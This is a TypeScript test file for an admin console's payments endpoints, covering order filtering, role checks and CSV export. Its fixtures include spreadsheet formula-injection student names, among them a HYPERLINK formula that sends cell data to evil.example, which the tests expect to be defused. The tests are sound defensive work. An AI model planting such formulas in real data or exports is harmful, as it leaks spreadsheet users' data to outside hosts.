import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';
import { expiryDate } from '@/api/expiry';
import { asOperator, consoleSessionFor, type ConsoleSignIn } from '../../../testing/server/console';
import { startTestServer, type TestServer } from '../../../testing/server/harness';
import { parseCsv } from '../../console/csv';

describe('console: payments', () => {
  let s: TestServer;
  let support: ConsoleSignIn;
  let editor: ConsoleSignIn;
  const get = (who: ConsoleSignIn, url: string) => asOperator(s.app, who, { method: 'GET', url: `/console/api${url}` });
  const withFilter = (path: string, filter: object) => `${path}?filter=${encodeURIComponent(JSON.stringify(filter))}`;

  // Names a spreadsheet would run as formulas, and one it would not.
  const NAMES: [number, string][] = [
    [10, '=HYPERLINK("http://evil.example/?"&A1,"Refund")'],
    [11, '+91 trick'],
    [12, '-2+3'],
    [13, '@SUM(1,2)'],
    [14, 'Priya, "PJ" Nair'],
  ];

  before(async () => {
    s = await startTestServer();
    support = await consoleSessionFor(s.app, s.db, s.settings, { email: 'support@institute.in', role: 'support' });
    editor = await consoleSessionFor(s.app, s.db, s.settings, { email: 'editor@institute.in', role: 'editor' });
    for (const [id, name] of NAMES) {
      await s.db.run("INSERT INTO users (id, name, email, phone, status) VALUES (?, ?, ?, ?, 'active')", [id, name, `s${id}@example.com`, `90000000${id}`]);
    }
    const order = (id: number, userId: number, kind: string, type: string, item: number, coupon: string, amount: number, status: string, payment: string | null, created: string) =>
      s.db.run(
        'INSERT INTO server_payment_orders (id, user_id, kind, item_type, item_id, coupon, price_paise, discount_paise, amount_paise, gateway_order_id, status, payment_id, created_at) VALUES (?, ?, ?, ?, ?, ?, ?, 0, ?, ?, ?, ?, ?)',
        [id, userId, kind, type, item, coupon, amount, amount, `order_${id}`, status, payment, created],
      );
    await order(1, 1, 'course', 'global', 12, '', 49900, 'paid', 'pay_A', '2026-12-01 10:00:00');
    await order(2, 10, 'series', '', 1, 'SAVE,10 "NOW"', 19900, 'created', null, '2026-12-15 23:30:00');
    await order(3, 1, 'course', 'dynamic', 20, '', 19900, 'paid', 'pay_C', '2026-12-31 00:00:00');
    for (const [id] of NAMES.slice(1)) await order(id, id, 'course', 'global', 15, '', 29950, 'paid', `pay_${id}`, '2026-11-20 08:00:00');
  });
  after(() => s.close());

  it('lists orders with their gateway ids, student and item, filtered by date, student, item, state or text', async () => {
    const cases: [object, number[]][] = [
      [{}, [1, 2, 3, 11, 12, 13, 14]],
      [{ created_at_gte: '2026-12-10' }, [2, 3]],
      // A day as the upper bound takes in the whole day.
      [{ created_at_lte: '2026-12-15' }, [1, 2, 11, 12, 13, 14]],
      [{ created_at_gte: '2026-12-02', created_at_lte: '2026-12-30' }, [2]],
      [{ created_at_gte: '2026-12-15T23:00:00Z' }, [2, 3]],
      [{ user_id: 1 }, [1, 3]],
      [{ kind: 'course', item_type: 'dynamic', item_id: 20 }, [3]],
      [{ kind: 'series' }, [2]],
      [{ status: 'paid', created_at_gte: '2026-12-01' }, [1, 3]],
      [{ q: 'pay_C' }, [3]],
      [{ q: 'save,10' }, [2]],
    ];
    for (const [filter, expected] of cases) {
      const res = await get(support, `${withFilter('/orders', filter)}&sort=${encodeURIComponent('["id","ASC"]')}`);
      assert.equal(res.statusCode, 200, res.body);
      assert.deepEqual(res.json<{ id: number }[]>().map((o) => o.id), expected, JSON.stringify(filter));
      assert.match(String(res.headers['content-range']), new RegExp(`/${expected.length}$`));
    }
    const [first] = (await get(support, withFilter('/orders', { id: [1] }))).json<Record<string, unknown>[]>();
    assert.deepEqual(
      [first.gateway_order_id, first.payment_id, first.amount_paise, first.status, first.student_name, first.item_title],
      ['order_1', 'pay_A', 49900, 'paid', 'Asha Verma', 'Banking Maths'],
    );
    assert.equal((await get(support, '/orders/2')).json<{ item_title: string }>().item_title, 'Banking Mock Tests');
  });

  it('is for support and owners, and read only', async () => {
    assert.equal((await get(editor, '/orders')).statusCode, 403);
    assert.equal((await get(editor, '/orders.csv')).statusCode, 403);
    for (const method of ['POST', 'PUT', 'DELETE'] as const) {
      const res = await asOperator(s.app, support, { method, url: method === 'POST' ? '/console/api/orders' : '/console/api/orders/1', payload: { status: 'paid' } });
      assert.equal(res.statusCode, 404, method);
    }
  });

  it('exports the filtered orders as CSV: quoted where needed, formula cells defused', async () => {
    const res = await get(support, withFilter('/orders.csv', { kind: 'course', item_type: 'global' }));
    assert.equal(res.statusCode, 200, res.body);
    assert.equal(res.headers['content-type'], 'text/csv; charset=utf-8');
    assert.equal(res.headers['content-disposition'], `attachment; filename="orders-${expiryDate(0)}.csv"`);
    const [header, ...rows] = parseCsv(res.body).map((r) => r.fields);
    assert.ok(res.body.endsWith('\r\n'));
    const col = (name: string) => header.indexOf(name);
    assert.deepEqual(rows.map((r) => r[col('id')]), ['1', '11', '12', '13', '14']);
    const nameOf = new Map(rows.map((r) => [r[col('id')], r[col('student_name')]]));
    // The cell a spreadsheet shows: an apostrophe before what it would run; plain text as it is.
    assert.deepEqual(
      [11, 12, 13, 14].map((id) => nameOf.get(String(id))),
      ["'+91 trick", "'-2+3", "'@SUM(1,2)", 'Priya, "PJ" Nair'],
    );
    assert.ok(res.body.includes('"Priya, ""PJ"" Nair"'));
    assert.equal(rows[0][col('amount_paise')], '49900');

    const series = parseCsv((await get(support, withFilter('/orders.csv', { id: [2] }))).body).map((r) => r.fields);
    assert.equal(series[1][col('student_name')], `'${NAMES[0][1]}`);
    assert.equal(series[1][col('coupon')], 'SAVE,10 "NOW"');

    const bad = await get(support, withFilter('/orders.csv', { secret: 1 }));
    assert.equal(bad.statusCode, 400);
  });

  it('exports course purchases with the same filters', async () => {
    await s.db.run(
      "INSERT INTO course_purchases (id, user_id, course_id, course_type, course_amount, purchase_amount, coupon_applied, order_id, enrolled_through, duration, expire_date, created_at) VALUES (40, 13, 15, 'global', 299.5, 299.5, '=1+1', 'pay_13', 'App', '12', '2027-11-20', '2026-11-20 08:00:00')",
    );
    const res = await get(support, withFilter('/course_purchases.csv', { created_at_gte: '2026-11-01', created_at_lte: '2026-11-30' }));
    assert.equal(res.statusCode, 200, res.body);
    assert.match(String(res.headers['content-disposition']), /^attachment; filename="course-purchases-\d{4}-\d{2}-\d{2}\.csv"$/);
    const [header, ...rows] = parseCsv(res.body).map((r) => r.fields);
    assert.deepEqual(header.slice(0, 5), ['id', 'user_id', 'course_id', 'course_type', 'course_title']);
    assert.equal(rows.length, 1);
    const row = Object.fromEntries(header.map((h, i) => [h, rows[0][i]]));
    assert.deepEqual([row.id, row.course_title, row.coupon_applied, row.student_name, row.order_id], ['40', 'Teaching Aptitude', "'=1+1", "'@SUM(1,2)", 'pay_13']);
  });
});
